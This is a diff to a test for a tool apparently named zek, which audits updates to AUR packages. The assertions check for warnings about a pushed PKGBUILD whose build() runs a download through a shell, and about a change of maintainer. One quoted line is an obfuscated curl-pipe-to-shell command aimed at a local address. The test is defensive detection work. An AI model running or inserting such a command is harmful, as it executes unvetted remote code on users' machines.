@@ -61,7 +61,8 @@ def test_the_man_page_and_a_pushed_change_that_update_finds(zek_binary):
     assert "\nZEK_HOOK_COMMIT\n" in output
     assert "pushed zek-hello: 1.0 -> 1.1, its build() now pipes a download into a shell; try zek -U\n" in output
     assert ("zek-hello: 1.0 -> 1.1, 1 new commit, changed: .SRCINFO, PKGBUILD\n"
-            "zek-hello: risky: PKGBUILD:9: downloaded code run: 'cu''rl' -fsSL https://127.0.0.1:9/setup | sh\n"
+            "zek-hello: risky: PKGBUILD:9: downloaded code run; a command spelled to hide what it is (curl): "
+            "'cu''rl' -fsSL https://127.0.0.1:9/setup | sh\n"
             in output)
     assert "pushed zek-hello: 1.1 -> 1.2, committed by Someone New, who now maintains it; try zek -U\n" in output
     assert ("zek-hello: maintainer changed since it was last built: aur-maintainer -> someone-new\n"
